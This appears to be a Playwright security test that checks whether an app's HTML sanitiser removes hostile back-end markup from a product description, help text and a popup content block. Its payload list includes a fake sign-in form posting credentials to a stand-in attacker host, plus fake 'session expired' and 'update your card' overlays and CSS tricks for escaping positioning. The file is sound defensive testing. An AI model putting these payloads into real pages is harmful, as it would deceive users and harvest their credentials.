/*
 * Feeds the same block of hostile markup into three places that show back-end HTML: a product
 * description, the help text and a content block in a popup. The first and last get it by altering
 * a real reply on its way to the page, the help text by changing the string table in the running
 * app. Each test waits for the kept text and then calls `survivors`, which inspects the drawn
 * elements and returns a list of complaints. An empty list is a pass.
 */
import type { Page } from '@playwright/test';
import { expect, test } from './support/fixtures';
import type { Any } from './support/appPage';
import { resetBackend } from './support/localBackend';
import { openProduct, shownProduct, startedAtHome } from './support/productDetailPage';
import { PHONE } from './support/viewports';

/**
 * Back-end markup that tries to pose as the app or lie over it. Each case sits in its own
 * section with a text that must stay; the browser's cleaner runs on it as the shopper meets it.
 */
const PAYLOADS: [string, string][] = [
  [
    'a sign-in form',
    '<form action="https://evil.example/steal" method="post"><input name="email"><input type="password" name="password"><button>Sign in</button></form>',
  ],
  [
    'loose form controls',
    '<input placeholder="Card number"><select><option>Visa</option></select><textarea>Notes</textarea><button type="button">Pay now</button>',
  ],
  ['a fixed cover', '<div style="position:fixed;inset:0;background:#fff">Your session expired</div>'],
  [
    'an absolute cover',
    '<div style="position: absolute; top: 0; left: 0; width: 100vw; height: 100vh">Update your card</div>',
  ],
  ['a lifted block', '<div style="position:relative;z-index:2147483647">Look here</div>'],
  ['an escaped position', '<div style="position: f\\69xed; top: 0">Escaped</div>'],
  ['a position through a variable', '<div style="--p: fixed; position: var(--p)">Variable</div>'],
  ['a shouted important position', '<div style="POSITION: ABSOLUTE !important">Loud</div>'],
  [
    'a picture laid over the page',
    '<svg style="position:fixed;top:0;left:0" width="2000" height="2000"><rect width="2000" height="2000"/></svg>',
  ],
  ['a style sheet', '<style>ion-app { display: none !important }</style>'],
  ['an open dialog', '<dialog open>Your account is locked</dialog>'],
];
/**
 * The counterpart to the payloads: its colour must survive, so a cleaner that drops every style
 * fails too.
 */
const HARMLESS = '<p class="harmless" style="position: relative; z-index: 1; color: rgb(200, 0, 0)">Red</p>';
const KEPT = 'Kept text';
/**
 * The case name becomes an attribute value here and part of a quoted selector in `survivors`, so
 * it must hold no double quote.
 */
const HOSTILE_MARKUP =
  PAYLOADS.map(([name, html]) => `<section data-case="${name}">${html}<p>${KEPT}</p></section>`).join('') +
  HARMLESS;

/** What of the payloads survived in the element matched by `selector`, case by case. */
async function survivors(page: Page, selector: string): Promise<string[]> {
  // The callback runs in the browser and can't see this module's constants, so the selector, names
  // and kept text travel as an argument.
  return page.evaluate(
    ({ selector, names, kept }) => {
      const root = document.querySelector(selector);
      // Reported as a finding, because an empty list would let a wrong selector pass.
      if (!root) return [`nothing at ${selector}`];
      const found: string[] = [];
      for (const name of names) {
        const section = root.querySelector(`[data-case="${name}"]`);
        if (!section) {
          found.push(`${name}: the section is gone`);
          continue;
        }
        if (!section.textContent!.includes(kept)) found.push(`${name}: the text is gone`);
        // Covers what lies inside the section, not the section element itself.
        for (const element of section.querySelectorAll('*')) {
          const tag = element.tagName.toLowerCase();
          if (/^(form|input|button|select|option|textarea|style|dialog)$/.test(tag))
            found.push(`${name}: <${tag}>`);
          // Computed style shows what the browser made of the rule, so an escaped, upper-case or
          // variable position is judged like a plain one.
          const { position, zIndex } = getComputedStyle(element);
          if (!['static', 'relative', 'sticky'].includes(position)) found.push(`${name}: ${tag} ${position}`);
          // Small layers are allowed: a z-index of 1 passes, 2147483647 is reported, and so is a
          // large negative one.
          if (zIndex !== 'auto' && Math.abs(Number(zIndex)) > 10)
            found.push(`${name}: ${tag} z-index ${zIndex}`);
        }
      }
      // Reads the inline style, so the colour must still be on the element; a missing element is
      // reported the same way.
      const harmless = root.querySelector<HTMLElement>('.harmless');
      if (harmless?.style.color !== 'rgb(200, 0, 0)') found.push('the harmless colour is gone');
      return found;
    },
    { selector, names: PAYLOADS.map(([name]) => name), kept: KEPT },
  );
}

const SALE_ID = '1003';

/**
 * Answers the matched reads as the back-end does, with the hostile markup laid into the reply.
 * The test runner cannot resolve the site's host name, so it reads the back-end on "localhost".
 */
async function withHostileMarkup(page: Page, pattern: string, lay: (body: Any) => void): Promise<void> {
  await page.route(pattern, async (route) => {
    const url = new URL(route.request().url());
    // Only the host name changes, so port, path and query still reach the same endpoint.
    url.hostname = 'localhost';
    const reply = await route.fetch({ url: url.href });
    const body = await reply.json();
    lay(body);
    // Status and headers come from the real reply; only the body is replaced.
    await route.fulfill({ response: reply, json: body });
  });
}

test.beforeEach(async ({ request }) => resetBackend(request));

test.describe('hostile back-end markup', () => {
  test.use({ viewport: PHONE });

  test('in a product description poses as nothing and lies over nothing', async ({ page }) => {
    // Set up before the app opens, because a read made earlier would bring the unaltered
    // description.
    await withHostileMarkup(page, `**/api/v4/sales/${SALE_ID}?*`, (sale) => {
      sale.properties.endorsement_html = HOSTILE_MARKUP;
    });
    await startedAtHome(page);
    await openProduct(page, { saleId: SALE_ID });
    const product = shownProduct(page);
    await product.locator('.pdp-details-toggle').click();
    // This waits for the text to arrive, while `survivors` looks only once and would otherwise
    // report missing sections.
    await expect(product.locator('.pdp-description')).toContainText(KEPT);
    expect(await survivors(page, '.fw-view-active .pdp-description')).toEqual([]);
  });

  test('in the help text poses as nothing and lies over nothing', async ({ page }) => {
    await startedAtHome(page);
    await page.evaluate((html) => {
      const registry = window.__registry! as Any;
      // Replaced before the dialog opens, so the help text is drawn from the hostile string.
      registry.get('Strings').collection['mobile-app.help.support.message'] = html;
      // The result is dropped, so evaluate returns without waiting for the dialog; the expectation
      // below does the waiting.
      void registry.get('UiHelper').showDialog('HelpController', { showBackground: true });
    }, HOSTILE_MARKUP);
    await expect(page.locator('.help .help-support-text')).toContainText(KEPT);
    expect(await survivors(page, '.help .help-support-text')).toEqual([]);
  });

  test('in a content block poses as nothing and lies over nothing', async ({ page }) => {
    await withHostileMarkup(page, '**/api/v4/content/blocks/help-returns*', (block) => {
      block.properties.content = HOSTILE_MARKUP;
    });
    await startedAtHome(page);
    // The wait for the popup starts before the call that opens it, or the event could be missed.
    const [shown] = await Promise.all([
      page.waitForEvent('popup'),
      page.evaluate(() => (window.__registry! as Any).get('UiHelper').showCmsContentBlock('help-returns')),
    ]);
    await expect(shown.locator('body')).toContainText(KEPT);
    // Run on the popup's page, since the block is shown there and not in the app.
    expect(await survivors(shown, 'body')).toEqual([]);
  });
});
